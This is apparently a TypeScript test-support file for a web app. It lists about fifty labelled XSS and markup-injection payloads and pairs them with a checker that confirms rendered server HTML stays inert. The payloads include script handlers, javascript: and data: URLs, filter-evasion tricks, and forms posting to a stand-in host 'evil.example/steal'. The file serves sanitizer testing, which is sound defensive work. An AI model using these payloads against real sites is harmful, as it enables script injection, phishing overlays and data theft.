/**
 * Classic hostile payloads for every field that carries server HTML, and the checks that drawn
 * markup stays inert: nothing that runs, navigates the app, sends a form, loads outside style or
 * frames a page without the app's sandbox.
 */
import { FRAME_HOST_PAGE } from '../app/shell/html/html-frame-document';

/** [label, html] rows: each one tries to run, navigate, overlay or restyle the app. */
export const HOSTILE_HTML: readonly (readonly [string, string])[] = [
  ['a script element', '<p>x</p><script>window.__hostile = 1</script>'],
  [
    'an image error handler',
    '<img src="https://img.tesquel.example/a.jpg" onerror="window.__hostile = 1">',
  ],
  ['an SVG load handler', '<svg onload="window.__hostile = 1"><circle r="2"></circle></svg>'],
  ['a script link', '<a href="javascript:window.__hostile=1">x</a>'],
  ['a script link with a tab', '<a href="java\tscript:window.__hostile=1">x</a>'],
  ['a script link with an entity', '<a href="java&#x09;script:window.__hostile=1">x</a>'],
  ['a script link in capitals', '<a href="JaVaScRiPt:window.__hostile=1">x</a>'],
  ['a vbscript link', '<a href="vbscript:msgbox(1)">x</a>'],
  ['a data link', '<a href="data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==">x</a>'],
  ['a link to the top window', '<a href="https://www.tesquel.example/a.html" target="_top">x</a>'],
  ['a link to a named window', '<a href="https://www.tesquel.example/a.html" target="app">x</a>'],
  [
    'a form to an outside address',
    '<form action="https://evil.example/steal" method="post"><input name="q"><button>Enviar</button></form>',
  ],
  [
    'a button with its own form address',
    '<button formaction="https://evil.example/" formmethod="post" form="login">x</button>',
  ],
  ['a base address', '<base href="https://evil.example/" target="_top"><a href="a.html">x</a>'],
  ['a meta refresh', '<meta http-equiv="refresh" content="0;url=https://evil.example/">'],
  ['a style block hiding the app', '<style>ion-app{display:none!important}</style><p>x</p>'],
  ['a style sheet', '<link rel="stylesheet" href="https://evil.example/a.css"><p>x</p>'],
  ['a preloaded script', '<link rel="modulepreload" href="https://evil.example/a.js">'],
  [
    'an overlay by inline style',
    '<div style="position:fixed;inset:0;z-index:2147483647;background:#fff">x</div>',
  ],
  ['a transform by inline style', '<div style="transform:translateY(-100vh)">x</div>'],
  ['a style expression', '<p style="width:expression(alert(1))">x</p>'],
  [
    'a style binding',
    '<p style="-moz-binding:url(https://evil.example/x.xml#x);behavior:url(x.htc)">x</p>',
  ],
  ['a background on a script address', '<p style="background:url(javascript:alert(1))">x</p>'],
  ['an escaped position', '<div style="posi\\74 ion:fixed;top:0">x</div>'],
  ['an object', '<object data="https://evil.example/a.swf"></object>'],
  ['an embed', '<embed src="https://evil.example/a.swf">'],
  ['a frame of another host', '<iframe src="https://evil.example/x"></iframe>'],
  ['a script frame', '<iframe src="javascript:window.__hostile=1"></iframe>'],
  ['a data frame', '<iframe src="data:text/html,<script>parent.__hostile=1</script>"></iframe>'],
  ['an inline frame document', '<iframe srcdoc="<script>parent.__hostile=1</script>"></iframe>'],
  [
    'a frame on a look-alike host',
    '<iframe src="https://www.youtube.com.evil.example/embed/x"></iframe>',
  ],
  [
    'a frame with credentials',
    '<iframe src="https://evil.example@www.youtube.com/embed/x"></iframe>',
  ],
  [
    'a frame asking for top navigation',
    '<iframe src="https://www.youtube.com/embed/x" sandbox="allow-scripts allow-top-navigation allow-modals" allow="camera; microphone; geolocation"></iframe>',
  ],
  ['a frame without sandbox on a relative address', '<iframe src="/portada"></iframe>'],
  ['a frame of frames', '<frameset><frame src="https://evil.example/"></frameset>'],
  [
    'an SVG script link',
    '<svg><a xlink:href="javascript:window.__hostile=1"><text x="0" y="15">x</text></a></svg>',
  ],
  [
    'an SVG use of a data document',
    '<svg><use href="data:image/svg+xml;base64,PHN2ZyBvbmxvYWQ9YWxlcnQoMSk+#x"></use></svg>',
  ],
  [
    'an SVG animation of a link',
    '<svg><a><animate attributeName="href" values="javascript:alert(1)"/><text y="15">x</text></a></svg>',
  ],
  [
    'an SVG set of a link',
    '<svg><a><set attributeName="href" to="javascript:alert(1)"/><text y="15">x</text></a></svg>',
  ],
  [
    'an SVG foreign object',
    '<svg><foreignObject><iframe src="https://evil.example/"></iframe></foreignObject></svg>',
  ],
  [
    'a MathML namespace confusion',
    '<math><mtext><table><mglyph><style><img src=x onerror=window.__hostile=1></style></mglyph></table></mtext></math>',
  ],
  ['a MathML style escape', '<math><mi><style><img src=x onerror=window.__hostile=1>'],
  [
    'a noscript trick',
    '<noscript><p title="</noscript><img src=x onerror=window.__hostile=1>"></noscript>',
  ],
  ['a template trick', '<template><img src=x onerror=window.__hostile=1></template><p>x</p>'],
  [
    'a nested form in a template',
    '<template><form action="https://evil.example/"></form></template>',
  ],
  [
    'an image set on a script address',
    '<img srcset="javascript:alert(1) 1x, https://img.tesquel.example/a.jpg 2x">',
  ],
  [
    'an image set on a data address',
    '<img srcset="https://img.tesquel.example/a.jpg 1x, data:image/svg+xml,<svg onload=alert(1)> 2x">',
  ],
  ['a dialog over the app', '<dialog open style="position:fixed">x</dialog>'],
  [
    'a details toggle handler',
    '<details open ontoggle="window.__hostile=1"><summary>x</summary></details>',
  ],
  ['a comment breaking out', '<!--><img src=x onerror=window.__hostile=1>-->'],
  ['a textarea breaking out', '<textarea></textarea><img src=x onerror=window.__hostile=1>'],
];

/** The sandbox rights no frame of drawn HTML may have. */
const FORBIDDEN_SANDBOX = /allow-top-navigation|allow-modals|allow-popups-to-escape-sandbox/;

/**
 * Every fault of drawn markup, as text ([] when it is inert): script, handlers and script or data
 * addresses; forms and form addresses; link targets; base, meta, object, embed and link elements;
 * style blocks unless allowed; inline styles that move the element; frames without the app's
 * sandbox or with rights it never gives.
 */
export function inertFaults(root: ParentNode, options: { styleBlocks?: boolean } = {}): string[] {
  const faults: string[] = [];
  const all = [root, ...Array.from(root.querySelectorAll('template'))].flatMap((node) => {
    const content = node instanceof HTMLTemplateElement ? node.content : node;
    return Array.from(content.querySelectorAll('*'));
  });
  for (const element of all) {
    const tag = element.localName;
    if (tag === 'iframe' && isDocumentFrame(element)) continue;
    if (
      [
        'script',
        'form',
        'base',
        'meta',
        'object',
        'embed',
        'link',
        'frame',
        'frameset',
        'dialog',
      ].includes(tag)
    )
      faults.push(`<${tag}>`);
    if (tag === 'style' && !options.styleBlocks) faults.push('<style>');
    if (tag === 'style' && /@import|position\s*:\s*fixed/i.test(element.textContent ?? ''))
      faults.push(`style block "${element.textContent}"`);
    if (tag === 'animate' || tag === 'set') faults.push(`<${tag}>`);
    for (const { name, value } of Array.from(element.attributes)) {
      const compact = value.replace(/[\u0000-\u0020]/g, '');
      if (/^on/i.test(name)) faults.push(`${tag}[${name}]`);
      if (
        ['target', 'action', 'formaction', 'formmethod', 'form', 'method', 'srcdoc'].includes(name)
      )
        faults.push(`${tag}[${name}]`);
      if (
        /(?:^|,)(?:javascript|vbscript|data):/i.test(compact) &&
        /href|src|action|data/i.test(name)
      )
        faults.push(`${tag}[${name}=${value}]`);
      if (
        name === 'style' &&
        /position|z-index|inset|top|left|transform|expression|binding|behavior|javascript/i.test(
          value,
        )
      )
        faults.push(`${tag}[style=${value}]`);
    }
    if (tag === 'iframe') {
      const sandbox = element.getAttribute('sandbox');
      if (sandbox === null) faults.push('iframe without sandbox');
      else if (FORBIDDEN_SANDBOX.test(sandbox)) faults.push(`iframe[sandbox=${sandbox}]`);
      const src = element.getAttribute('src') ?? '';
      // The sandboxed frame's host page is the app's own; its document comes from the app.
      const hostPage =
        element.classList.contains('app-html-frame') && src.startsWith(`${FRAME_HOST_PAGE}?`);
      if (!hostPage && !/^https:\/\//.test(src)) faults.push('iframe without an https address');
    }
  }
  return faults;
}

/**
 * The app's own frame for HTML whose scripts must run (`HtmlFrameComponent`): a document of its own
 * in a sandbox without same-origin rights, checked by its own tests.
 */
function isDocumentFrame(frame: Element): boolean {
  const sandbox = (frame.getAttribute('sandbox') ?? 'none').split(/\s+/);
  return (
    frame.classList.contains('app-html-frame') &&
    frame.hasAttribute('srcdoc') &&
    sandbox.every((right) => right === 'allow-scripts' || right === 'allow-popups')
  );
}

/** The document outside `host`: its head and every body child but the host, as markup. */
export function documentOutside(host: Element): string {
  const doc = host.ownerDocument;
  const others = Array.from(doc.body.children).filter(
    (child) => child !== host && !child.contains(host),
  );
  return `${doc.head.innerHTML}|${doc.documentElement.getAttributeNames().join()}|${others.map((c) => c.outerHTML).join('')}`;
}
